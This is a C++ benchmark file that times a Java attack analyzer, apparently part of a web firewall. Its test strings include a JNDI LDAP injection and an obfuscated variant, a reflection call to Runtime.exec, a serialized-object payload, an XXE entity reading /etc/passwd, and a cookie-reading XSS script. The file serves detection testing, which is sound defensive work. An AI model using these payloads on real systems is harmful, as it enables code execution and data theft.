/*
 * Times the Java analyzer on texts from a short harmless sentence to an XML document of about
 * 60,000 bytes, and two of its inner steps alone. Most cases hand a fixed text to one shared loop,
 * which reports bytes per second. The script case builds a new text each round instead, so it
 * can't profit from a repeated input. The normalising and tokenising cases call those steps
 * directly, on the same constants that the full analysis gets, so their times can be set against
 * it.
 */
#include <benchmark/benchmark.h>

#include <string>

#include "analyzers/java/java_analyzer.h"
#include "analyzers/java/java_lexer.h"

namespace {

using quarn::analyzers::AnalyzeJavaSemantic;

const std::string kBenignShort = "Please call me back about order 12345 tomorrow.";
const std::string kBenignJSON =
    R"({"user": {"id": 42, "name": "Ana", "roles": ["reader", "writer"]}, "page": 3, "sort": "created_at",)"
    R"( "filters": {"color": "blue", "size": [40, 41, 42]}, "note": "deliver to the back door"})";
// Passes the gate ("java.") but holds nothing hostile: the full ten phases run.
const std::string kBenignGated = "See java.util.List and the StringBuilder docs; Class of 2024 meets at 9.";
const std::string kJndi = "${jndi:ldap://127.0.0.1:1389/a}";
const std::string kJndiObfuscated = "%24%7B%24%7Blower%3Aj%7D%24%7B%3A%3A-n%7Ddi%3Aldap%3A%2F%2Fx%2Fa%7D";
const std::string kReflection =
    "Class.forName(\"java.lang.Runtime\").getMethod(\"exec\", String.class).invoke("
    "Class.forName(\"java.lang.Runtime\").getMethod(\"getRuntime\").invoke(null), \"id\")";
const std::string kSerialized =
    "rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcAUH2sHDFmDRAwACRgAKbG9hZEZhY3RvckkACXRocmVzaG9sZHhwP0AAAAAAAAx3CAAAABAAAAABdA"
    "ADY21kdAARamF2YS5sYW5nLlJ1bnRpbWV4";

// The entity is declared at the very start and used only at the very end, so the two lie some
// 60,000 bytes apart. Items of 68 bytes are added until the size reaches 60,000, so the filler
// overshoots by less than one item.
std::string largeXML() {
  std::string s = "<?xml version=\"1.0\"?><!DOCTYPE r [<!ENTITY x SYSTEM \"file:///etc/passwd\">]><r>";
  while (s.size() < 60000) s += "<item id=\"42\"><name>java.util.List</name><price>12.50</price></item>";
  return s + "&x;</r>";
}

// The same string is analysed in each round, so anything remembered between calls would show in
// these times. Throughput is rounds times payload size, which makes short and long texts
// comparable.
void analyze(benchmark::State& state, const std::string& payload) {
  for (auto _ : state) {
    auto r = AnalyzeJavaSemantic(payload, "POST", "/api/run", "payload", nullptr);
    benchmark::DoNotOptimize(r.Score);
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations()) * static_cast<int64_t>(payload.size()));
}

void BM_AnalyzeBenignShort(benchmark::State& s) { analyze(s, kBenignShort); }
void BM_AnalyzeBenignJSON(benchmark::State& s) { analyze(s, kBenignJSON); }
void BM_AnalyzeBenignGated(benchmark::State& s) { analyze(s, kBenignGated); }
void BM_AnalyzeJndi(benchmark::State& s) { analyze(s, kJndi); }
void BM_AnalyzeJndiObfuscated(benchmark::State& s) { analyze(s, kJndiObfuscated); }
void BM_AnalyzeReflection(benchmark::State& s) { analyze(s, kReflection); }
void BM_AnalyzeSerialized(benchmark::State& s) { analyze(s, kSerialized); }
void BM_AnalyzeLargeXML(benchmark::State& s) {
  // The library may call a benchmark function several times while it settles the number of rounds.
  // A static builds the large body once for all those calls.
  static const std::string body = largeXML();
  analyze(s, body);
}

// A script call passes the gate ("alerT(") yet names nothing Java; each text new, as a scanner
// sends them.
void BM_AnalyzeScriptCallEachNew(benchmark::State& state) {
  // The counter restarts with each call of this function, so texts are distinct within one run but
  // recur in the next.
  uint64_t n = 0;
  for (auto _ : state) {
    // Building the string is part of the measured time: the first round ends in "cookie,1)", the
    // second in "cookie,2)".
    const std::string payload =
        "/search?color=blue&size=m&sort=price&q=<script>alert(document.cookie," + std::to_string(++n) + ")</script>";
    auto r = AnalyzeJavaSemantic(payload, "GET", "/search", "payload", nullptr);
    benchmark::DoNotOptimize(r.Score);
  }
}

void BM_Normalize(benchmark::State& state) {
  for (auto _ : state) benchmark::DoNotOptimize(quarn::analyzers::normalizeJavaInput(kJndiObfuscated));
}

void BM_Tokenize(benchmark::State& state) {
  // Both steps are timed together: the token list is made afresh each round and passed straight on
  // to the merge.
  for (auto _ : state)
    benchmark::DoNotOptimize(quarn::analyzers::javaMergeAdjacentIdents(quarn::analyzers::tokenizeJava(kReflection)));
}

BENCHMARK(BM_AnalyzeBenignShort);
BENCHMARK(BM_AnalyzeBenignJSON);
BENCHMARK(BM_AnalyzeBenignGated);
BENCHMARK(BM_AnalyzeJndi);
BENCHMARK(BM_AnalyzeJndiObfuscated);
BENCHMARK(BM_AnalyzeReflection);
BENCHMARK(BM_AnalyzeSerialized);
BENCHMARK(BM_AnalyzeLargeXML);
BENCHMARK(BM_AnalyzeScriptCallEachNew);
BENCHMARK(BM_Normalize);
BENCHMARK(BM_Tokenize);

}  // namespace
